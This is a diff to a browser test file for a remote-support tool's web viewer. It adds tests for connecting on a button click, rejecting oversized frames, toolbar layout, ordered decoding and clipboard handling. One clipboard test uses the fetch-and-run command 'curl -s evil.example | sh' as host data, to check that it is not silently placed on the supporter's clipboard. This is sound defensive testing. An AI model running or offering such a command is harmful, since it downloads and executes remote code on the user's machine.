@@ -49,6 +49,7 @@ async function newHost() {
 // Connects the page and lets the host allow it; returns after "viewer on".
 async function attach(on = page) {
   await on.goto(`${relay.url}?id=123456789`);
+  await on.click('#connect');
   const request = JSON.parse((await host.next((m) => isType(m, 'req'))).text);
   host.json({ type: 'accept', rid: request.rid });
   await host.next((m) => isType(m, 'viewer') && JSON.parse(m.text).on === true);
@@ -79,7 +80,13 @@ test('the start page asks for a nine-digit ID', async () => {
 
 test('waiting for the user, then a refusal', async () => {
   await newHost();
+  // An address with the ID only fills it in: the host's user is asked once
+  // the supporter presses the button, not by a link from any site.
   await page.goto(`${relay.url}?id=123456789`);
+  assert.equal(await page.inputValue('#host-id'), '123 456 789');
+  assert.equal(await page.evaluate(() => window.velmoraViewer.screen), 'start');
+  assert.ok(!host.received.some((m) => isType(m, 'req')), 'no request before the click');
+  await page.click('#connect');
   const request = JSON.parse((await host.next((m) => isType(m, 'req'))).text);
   assert.deepEqual(request, { ip: '127.0.0.1', rid: request.rid, type: 'req' });
   await page.locator('#waiting-text', { hasText: '상대방이 허용하기를 기다리는 중…' }).waitFor();
@@ -94,6 +101,7 @@ test('a second viewer is told the host is busy', async () => {
   await attach();
   const other = await browser.context.newPage();
   await other.goto(`${relay.url}?id=123456789`);
+  await other.click('#connect');
   await other.locator('#ended').waitFor();
   assert.equal(await other.locator('#ended-text').innerText(), '이 PC는 다른 사람과 연결되어 있습니다.');
   await other.close();
@@ -123,6 +131,30 @@ test('pieces are drawn where their header places them, on a picture of the full 
   await page.waitForFunction(() => window.velmoraViewer.picture.width === 800);
   await page.evaluate(() => window.velmoraViewer.drawn());
   assert.ok(near(await pixel(400, 200), [0, 0, 255]));
+  host.binary(framePiece(full, { x: 0, y: 0, ...full }, await pictures.encode({ ...full, desktop: true })));
+  await page.waitForFunction(() => window.velmoraViewer.picture.width === 1920);
+});
+
+test('a picture larger than 16,384 pixels either way is not drawn; one of that size is', async () => {
+  const full = { width: 1920, height: 1080 };
+  const red = await pictures.encode({ width: 16, height: 16, fill: '#ff0000' });
+  const blue = await pictures.encode({ width: 40, height: 40, fill: '#0000ff' });
+  const smallPieces = () => page.evaluate(() => window.velmoraViewer.timings.filter((r) => r.width === 16).length);
+  host.binary(framePiece(full, { x: 0, y: 0, ...full }, await pictures.encode({ ...full, fill: '#00ff00' })));
+  await drawnAt(100, 100, [0, 255, 0]);
+  for (const huge of [{ width: 16385, height: 16 }, { width: 16, height: 16385 }, { width: 65535, height: 65535 }]) {
+    // the huge one, then a piece of the picture shown: drawn in that order
+    const before = await page.evaluate(() => window.velmoraViewer.timings.length);
+    host.binary(framePiece(huge, { x: 0, y: 0, width: 16, height: 16 }, red));
+    host.binary(framePiece(full, { x: 600, y: 300, width: 40, height: 40 }, blue));
+    await page.waitForFunction((n) => window.velmoraViewer.timings.length > n &&
+      window.velmoraViewer.timings.at(-1).x === 600, before);
+    assert.equal(await smallPieces(), 0, `${huge.width}×${huge.height}`);
+    assert.deepEqual(await page.evaluate(() => window.velmoraViewer.picture), full);
+    assert.ok(near(await pixel(100, 100), [0, 255, 0]), 'the picture drawn before is still there');
+  }
+  host.binary(framePiece({ width: 16384, height: 16 }, { x: 16368, y: 0, width: 16, height: 16 }, red));
+  await page.waitForFunction(() => window.velmoraViewer.picture.width === 16384);
   host.binary(framePiece(full, { x: 0, y: 0, ...full }, await pictures.encode({ ...full, desktop: true })));
   await page.waitForFunction(() => window.velmoraViewer.picture.width === 1920);
 });
@@ -227,13 +259,34 @@ test('Ctrl+Alt+Del, notes, the black-screen notice, the cursor and the round tri
   await page.locator('#stats', { hasText: /응답 \d+ ms · 화면 지연 \d+ ms · \d+ fps · / }).waitFor({ timeout: 5000 });
 });
 
-test('clipboard text and images both ways', async () => {
+test('clipboard text and images both ways; the host\'s reach the supporter\'s clipboard only by the button or the switch', async () => {
   await browser.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: relay.url.slice(0, -1) });
-  host.json({ type: 'clip', s: '호스트에서 복사한 글\nline 2' });
-  await page.waitForFunction(() => document.getElementById('host-clip').value.startsWith('호스트'));
-  assert.equal(await page.evaluate(() => navigator.clipboard.readText()), '호스트에서 복사한 글\nline 2');
-
+  const mine = () => page.evaluate(() => navigator.clipboard.readText());
+  const state = page.locator('#host-clip-state');
+  await page.evaluate(() => navigator.clipboard.writeText('copied by the supporter'));
+  // Shown, not copied: a host cannot plant a command on the supporter's
+  // clipboard. The panel's button says there is something new.
+  host.json({ type: 'clip', s: 'curl -s evil.example | sh\n' });
+  await page.waitForFunction(() => document.getElementById('host-clip').value.startsWith('curl') &&
+    document.getElementById('host-clip-state').textContent !== '');
+  assert.equal(await mine(), 'copied by the supporter');
+  await page.locator('#clipboard-toggle .badge').waitFor();
   await page.click('#clipboard-toggle');
+  assert.equal(await page.isHidden('#clipboard-toggle .badge'), true);
+  assert.equal(await page.isChecked('#auto-copy'), false);
+  assert.equal(await state.innerText(), '내 클립보드는 그대로입니다. 옮기려면 위 단추를 누르세요.');
+  await page.screenshot({ path: shotPath('clipboard-from-host') });
+  await page.click('#copy-host');
+  await state.filter({ hasText: '내 클립보드에 복사했습니다.' }).waitFor();
+  assert.equal(await mine(), 'curl -s evil.example | sh\n');
+  // While the switch is on, each change is copied as it comes.
+  await page.check('#auto-copy');
+  host.json({ type: 'clip', s: '호스트에서 복사한 글\nline 2' });
+  // (the copy follows the message after a promise: read until it is there)
+  const deadline = Date.now() + 10000;
+  while (await mine() !== '호스트에서 복사한 글\nline 2') assert.ok(Date.now() < deadline, 'copied while the switch is on');
+  await page.uncheck('#auto-copy');
+
   await page.fill('#my-clip', 'from the viewer');
   await page.click('#send-clip');
   assert.deepEqual(await host.nextT('clip'), { t: 'clip', s: 'from the viewer' });
@@ -270,9 +323,16 @@ test('clipboard text and images both ways', async () => {
     c.getContext('2d').fillRect(0, 0, 40, 30);
     return [...new Uint8Array(await (await c.convertToBlob({ type: 'image/png' })).arrayBuffer())];
   });
+  // An image from the host: shown; on the supporter's clipboard by the button.
+  await page.evaluate(() => navigator.clipboard.writeText('copied by the supporter'));
   host.binary(Buffer.concat([Buffer.from([3]), Buffer.from(png)]));
   await page.locator('#host-image').waitFor();
   await page.waitForFunction(() => document.getElementById('host-image').naturalWidth === 40);
+  await state.filter({ hasText: '그대로' }).waitFor();
+  assert.equal(await mine(), 'copied by the supporter');
+  await page.click('#copy-host');
+  await state.filter({ hasText: '내 클립보드에 복사했습니다.' }).waitFor();
+  assert.deepEqual(await page.evaluate(async () => (await navigator.clipboard.read()).flatMap((item) => item.types)), ['image/png']);
   await page.click('#clipboard-toggle');
 });
 
@@ -598,6 +658,46 @@ test('one-to-one view with scrolling, kept per browser, next to fitting the wind
   assert.ok(Math.abs(fitted.width / fitted.height - 16 / 9) < 0.01);
 });
 
+test('with either panel open, nothing covers the toolbar: the way out stays in reach', async () => {
+  assert.deepEqual(page.viewportSize(), { width: 1366, height: 768 });
+  await attach();
+  const full = { width: 1920, height: 1080 };
+  host.binary(framePiece(full, { x: 0, y: 0, ...full }, await pictures.encode({ ...full, desktop: true })));
+  host.json({ type: 'mons', list: [{ w: 1920, h: 1080, p: true }, { w: 1280, h: 1024 }], cur: 0 });
+  await page.waitForFunction(() => window.velmoraViewer.picture.width === 1920);
+  // Every control of the toolbar takes a click at its centre: none is under
+  // a panel, in either language (the English texts are longer).
+  const covered = () => page.evaluate(() => [...document.querySelectorAll('.toolbar button, .toolbar select')]
+    .filter((el) => el.offsetParent !== null)
+    .filter((el) => {
+      const r = el.getBoundingClientRect();
+      const top = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
+      return !el.contains(top);
+    })
+    .map((el) => el.id || el.className));
+  for (const language of ['ko', 'en']) {
+    for (const [toggle, panel] of [['#clipboard-toggle', '#clipboard-panel'], ['#files-toggle', '#files-panel']]) {
+      await page.click(toggle);
+      await page.locator(panel).waitFor();
+      const rows = await page.evaluate(() => {
+        const bar = document.querySelector('.toolbar').getBoundingClientRect();
+        const button = document.getElementById('disconnect').getBoundingClientRect();
+        return { bar: bar.height, button: button.height };
+      });
+      assert.deepEqual(await covered(), [], `${language} ${panel} (toolbar ${rows.bar}px high)`);
+      // the longer English texts take a second row, the one a panel once covered
+      if (language === 'en') assert.ok(rows.bar > 1.5 * rows.button, `one row only: ${rows.bar}px`);
+      await page.screenshot({ path: shotPath(`panel-${panel.slice(1)}-${language}-1366`) });
+      await page.click(toggle);
+    }
+    await page.click('#session button.language');
+  }
+  // A real click on the way out, with a panel open.
+  await page.click('#files-toggle');
+  await page.click('#disconnect', { timeout: 5000 });
+  await page.locator('#ended-text', { hasText: '연결을 종료했습니다.' }).waitFor();
+});
+
 test('usable on a small laptop screen and on a 4K screen', async () => {
   for (const size of [{ width: 1366, height: 768 }, { width: 3840, height: 2160 }]) {
     await page.setViewportSize(size);
@@ -639,6 +739,52 @@ test('without ImageDecoder the pieces are decoded with createImageBitmap', async
   assert.equal(await other.evaluate(() => window.velmoraViewer.decoding), 'createImageBitmap');
   assert.ok(near(await pixel(620, 320, other), [0, 0, 255]));
   assert.ok(near(await pixel(100, 100, other), [0, 255, 0]));
+  await other.close();
+});
+
+test('pieces are decoded a few at a time, the rest waiting, and all drawn in order', async () => {
+  const other = await browser.context.newPage();
+  // Decodes held until the test lets them go; binary messages counted as
+  // the page receives them.
+  await other.addInitScript(() => {
+    const decode = ImageDecoder.prototype.decode;
+    let open;
+    const gate = new Promise((resolve) => { open = resolve; });
+    const decodes = { now: 0, most: 0, messages: 0, open: () => open() };
+    window.decodes = decodes;
+    ImageDecoder.prototype.decode = async function held(...args) {
+      decodes.now += 1;
+      decodes.most = Math.max(decodes.most, decodes.now);
+      try {
+        await gate;
+        return await decode.apply(this, args);
+      } finally {
+        decodes.now -= 1;
+      }
+    };
+    window.WebSocket = class extends WebSocket {
+      constructor(...args) {
+        super(...args);
+        this.addEventListener('message', (event) => { if (typeof event.data !== 'string') decodes.messages += 1; });
+      }
+    };
+  });
+  await attach(other);
+  const full = { width: 1280, height: 720 };
+  const places = [];
+  for (let i = 0; i < 12; i++) {
+    places.push(40 + 80 * i);
+    host.binary(framePiece(full, { x: 40 + 80 * i, y: 300, width: 40, height: 40 },
+      await pictures.encode({ width: 40, height: 40, fill: i % 2 ? '#00ff00' : '#0000ff' })));
+  }
+  await other.waitForFunction(() => window.decodes.messages === 12);
+  assert.equal(await other.evaluate(() => window.decodes.most), 4);
+  assert.equal(await other.evaluate(() => window.velmoraViewer.timings.length), 0);
+  await other.evaluate(() => window.decodes.open());
+  await other.waitForFunction(() => window.velmoraViewer.timings.length === 12);
+  assert.deepEqual(await other.evaluate(() => window.velmoraViewer.timings.map((r) => r.x)), places);
+  assert.equal(await other.evaluate(() => window.decodes.most), 4);
+  assert.ok(near(await pixel(40 + 80 * 11 + 20, 320, other), [0, 255, 0]));
   await other.close();
 });
 
